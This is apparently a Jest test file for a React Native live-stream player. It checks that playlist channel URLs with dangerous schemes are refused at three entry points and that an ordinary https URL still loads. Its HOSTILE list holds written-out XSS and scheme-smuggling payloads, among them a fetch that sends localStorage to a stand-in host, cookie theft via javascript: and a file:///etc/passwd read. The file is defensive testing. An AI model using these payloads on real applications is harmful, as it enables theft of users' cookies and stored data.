/*
 * Checks that channel URLs with dangerous schemes are turned away at three places: the phone web
 * player, the browser build's frame and the launcher for other apps. Each entry of the list runs
 * through all three; the players must show the link-not-available text and load nothing. A last
 * test sends an ordinary https URL the same ways and expects it to get through, so a guard that
 * refused everything would fail.
 */
import MaterialIcons from '@expo/vector-icons/MaterialIcons';
import { render, screen } from '@testing-library/react-native';
import { Linking } from 'react-native';
import { PaperProvider } from 'react-native-paper';

import { Favorite } from '@/data/root';
import { Settings } from '@/data/settings';
import { launchExternalStream } from '@/features/livestream/LivestreamScreen';
import { loadTable } from '@/views/kit/appLocale';
import type { LocaleBase } from '@/i18n/localeBase';

import { StreamWebPlayer } from './StreamWebPlayer';
import { StreamWebPlayer as StreamWebPlayerWeb } from './StreamWebPlayer.web';

// the browser build's frame asks the page's server first; no network here
jest.mock('@/core/playback/probePage', () => ({ probePage: jest.fn(async () => null) }));

const mockLoaded: string[] = [];
jest.mock('react-native-webview', () => ({
  WebView: (props: { source?: { uri?: string } }) => {
    // A web view rendered without a URL is recorded as an empty string, so even that would break
    // the expectation of an empty list.
    mockLoaded.push(props.source?.uri ?? '');
    return null;
  },
}));

/** Channel URLs that a playlist may carry and that must never be opened. */
const HOSTILE = [
  'javascript:alert(document.cookie)',
  ' JaVa\tScRiPt:fetch("//evil.test/?"+localStorage)',
  '\u0000\u001fjavascript:alert(1)',
  'java\nscript:alert(1)',
  'javascript://%0aalert(1)',
  'data:text/html,<script>parent.postMessage(1,"*")</script>',
  'DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'file:///etc/passwd',
  'blob:http://127.0.0.1/1234',
];

let locale: LocaleBase;
beforeAll(async () => {
  locale = await loadTable('en');
});
beforeEach(() => {
  mockLoaded.length = 0;
});
// Puts the real Linking methods back, so that each test sets its own spies.
afterEach(() => jest.restoreAllMocks());

const channel = (url: string) => new Favorite('2021-03-04T20:15:07.123456', 'Bad', url, []);

function show(Player: typeof StreamWebPlayer, url: string) {
  render(
    <PaperProvider settings={{ icon: (p) => <MaterialIcons {...(p as any)} /> }}>
      <Player favorite={channel(url)} settings={Settings.defaults()} locale={locale} generation={1} />
    </PaperProvider>,
  );
}

describe.each(HOSTILE)('the channel URL %j', (url) => {
  it('is never loaded in the phone web player', () => {
    show(StreamWebPlayer, url);
    expect(screen.getByText(locale.livestream.linkNotAvailable)).toBeTruthy();
    expect(mockLoaded).toEqual([]);
  });

  it('is never put in the browser build\'s frame', () => {
    show(StreamWebPlayerWeb, url);
    expect(screen.getByText(locale.livestream.linkNotAvailable)).toBeTruthy();
    // The frame is made with createElement and is no React Native component, so it is looked up by
    // its type name in the whole tree.
    expect(screen.UNSAFE_root.findAll((node) => node.type === ('iframe' as never))).toHaveLength(0);
  });

  it('is never handed to the launcher', async () => {
    // Says yes to each URL, so a refusal can't come from a phone that has no app for the link.
    const canOpenURL = jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(undefined);
    const noApp = jest.fn();
    await launchExternalStream(url, noApp);
    expect(noApp).toHaveBeenCalledTimes(1);
    expect(canOpenURL).not.toHaveBeenCalled();
    expect(openURL).not.toHaveBeenCalled();
  });
});

it('an ordinary stream URL still loads and launches (the guard is not blanket)', async () => {
  const url = 'https://tv.test/live/index.m3u8';
  show(StreamWebPlayer, url);
  expect(mockLoaded).toEqual([url]);
  // The browser player uses no WebView, so its load is seen in the frame's src and not in
  // mockLoaded.
  show(StreamWebPlayerWeb, url);
  expect(screen.UNSAFE_root.findAll((node) => node.type === ('iframe' as never)).map((n) => n.props.src)).toEqual([url]);
  jest.spyOn(Linking, 'canOpenURL').mockResolvedValue(true);
  const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(undefined);
  await launchExternalStream(url, () => {});
  expect(openURL).toHaveBeenCalledWith(url);
});
